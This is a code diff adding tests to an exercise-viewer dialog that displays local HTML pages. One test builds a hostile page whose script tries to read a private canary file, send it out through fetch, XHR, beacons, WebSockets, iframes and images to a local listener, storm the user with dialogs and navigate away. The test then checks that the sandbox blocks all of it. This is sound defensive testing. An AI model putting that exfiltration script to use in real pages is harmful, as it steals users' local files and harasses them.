@@ -12,6 +12,8 @@
 #include <QMenu>
 #include <QPointer>
 #include <QScreen>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
 
 namespace {
@@ -182,4 +184,104 @@ TEST_F(ExercisesWebTest, ConsecutivePagesKeepTheViewAndAPictureFreesIt)
   Dlg.DisplayExercise();
   EXPECT_EQ(Dlg.Chrome(), nullptr);
   EXPECT_TRUE(View.isNull());
+}
+
+namespace {
+// Counts every connection made to it, and what arrived on them.
+class TListeningPost : public QObject {
+public:
+  TListeningPost()
+  {
+    FServer.listen(QHostAddress::LocalHost);
+    connect(&FServer, &QTcpServer::newConnection, this, [this] {
+      while (QTcpSocket* S = FServer.nextPendingConnection()) {
+        ++Connections;
+        connect(S, &QTcpSocket::readyRead, this, [this, S] { Received += S->readAll(); });
+      }
+    });
+  }
+  quint16 Port() const { return FServer.serverPort(); }
+  int Connections = 0;
+  QByteArray Received;
+
+private:
+  QTcpServer FServer;
+};
+}
+
+// A page from an own exercise folder tries to read a file beside its folder
+// and to send anything anywhere, storms the user with dialogs and tries to
+// open windows and to leave. Nothing is read, nothing leaves, no dialog
+// shows, and the page runs to its end (it turns green there).
+TEST_F(ExercisesWebTest, HostilePageReadsNothingAndSendsNothing)
+{
+  TListeningPost Post;
+  ASSERT_NE(Post.Port(), 0);
+  const QString Canary = Dir.Write(QStringLiteral("private/secret.txt"), "CANARY-4711");
+  const QString Url = QUrl::fromLocalFile(Canary).toString();
+  const QString Server = QStringLiteral("127.0.0.1:%1").arg(Post.Port());
+  QString Script = QStringLiteral(R"(
+var server = 'SERVER';
+function send(what) {
+  try { fetch('http://' + server + '/fetch?' + what).catch(function () {}); } catch (e) {}
+  try { var x = new XMLHttpRequest(); x.open('POST', 'http://' + server + '/xhr'); x.send(what); } catch (e) {}
+  try { navigator.sendBeacon('http://' + server + '/beacon', what); } catch (e) {}
+  try { var w = new WebSocket('ws://' + server + '/ws'); w.onopen = function () { w.send(what); }; } catch (e) {}
+  try { var f = document.createElement('iframe'); f.src = 'http://' + server + '/frame?' + what;
+        document.body.appendChild(f); } catch (e) {}
+  try { new Image().src = 'http://' + server + '/img?' + what; } catch (e) {}
+  try { window.open('http://' + server + '/open?' + what); } catch (e) {}
+}
+function leaked(text) { document.body.style.background = '#aa0000'; send(encodeURIComponent(text)); }
+send('hello');
+fetch('CANARY').then(function (r) { return r.text(); }).then(leaked).catch(function () {});
+try { var x = new XMLHttpRequest(); x.open('GET', 'CANARY', false); x.send();
+      if (x.responseText) leaked(x.responseText); } catch (e) {}
+var frame = document.createElement('iframe');
+frame.onload = function () { try { var t = frame.contentDocument.body.innerText; if (t) leaked(t); } catch (e) {} };
+frame.src = 'CANARY';
+document.body.appendChild(frame);
+for (var i = 0; i < 50; ++i) { alert('OK ' + i); confirm('?'); prompt('!'); }
+document.body.style.background = '#00aa00';
+setTimeout(function () { location.href = 'http://' + server + '/away'; }, 100);
+setTimeout(function () { location.href = 'CANARY'; }, 200);
+)");
+  Script.replace(QStringLiteral("SERVER"), Server).replace(QStringLiteral("CANARY"), Url);
+  const QString Hostile =
+      Dir.Write(QStringLiteral("own/Falle.htm"), "<html><body style='margin:0;background:#0000aa'><script>" +
+                                                     Script.toUtf8() + "</script></body></html>");
+  auto Page = WebExercise(Hostile);
+  TExercisesDlg Dlg;
+  ASSERT_NE(ShowPage(Dlg, Page.get()), nullptr) << "the page didn't run to its end";
+  QWidget* View = Dlg.Chrome()->Widget();
+  const QPoint Centre = View->mapToGlobal(View->rect().center());
+  QTest::qWait(2000);  // time for every attempt to arrive
+  EXPECT_EQ(ScreenPixel(Centre), QColor(0, 0xaa, 0)) << "the page read the file or went elsewhere";
+  EXPECT_EQ(Post.Connections, 0) << Post.Received.toStdString();
+  const QWidgetList Windows = QApplication::topLevelWidgets();
+  EXPECT_EQ(std::count_if(Windows.begin(), Windows.end(), [](QWidget* W) { return W->isVisible(); }), 1)
+      << "a dialog or a window opened";
+}
+
+// The shipped pages still play: their pictures move.
+TEST_F(ExercisesWebTest, ShippedPagesStillPlay)
+{
+  const QString Shipped = QStringLiteral(MVT_SOURCE_DIR "/Data/Activepause/Arme_kreisen.htm");
+  ASSERT_TRUE(QFile::exists(Shipped));
+  auto Page = WebExercise(Shipped);
+  TExercisesDlg Dlg;
+  Dlg.SetExercise(Page.get());
+  Dlg.DisplayExercise();
+  Dlg.show();
+  ASSERT_TRUE(QTest::qWaitForWindowExposed(&Dlg));
+  ASSERT_NE(Dlg.Chrome(), nullptr);
+  QWidget* View = Dlg.Chrome()->Widget();
+  const QRect Area(View->mapToGlobal(QPoint(0, 0)), View->size());
+  const auto Grab = [&] {
+    return QGuiApplication::primaryScreen()->grabWindow(0, Area.x(), Area.y(), Area.width(), Area.height()).toImage();
+  };
+  // the page's wall colour shows once it is painted
+  ASSERT_TRUE(QTest::qWaitFor([&] { return Grab().pixelColor(5, 5) != QColor(Qt::black); }, 20000));
+  const QImage First = Grab();
+  EXPECT_TRUE(QTest::qWaitFor([&] { return Grab() != First; }, 5000)) << "the animation stands still";
 }
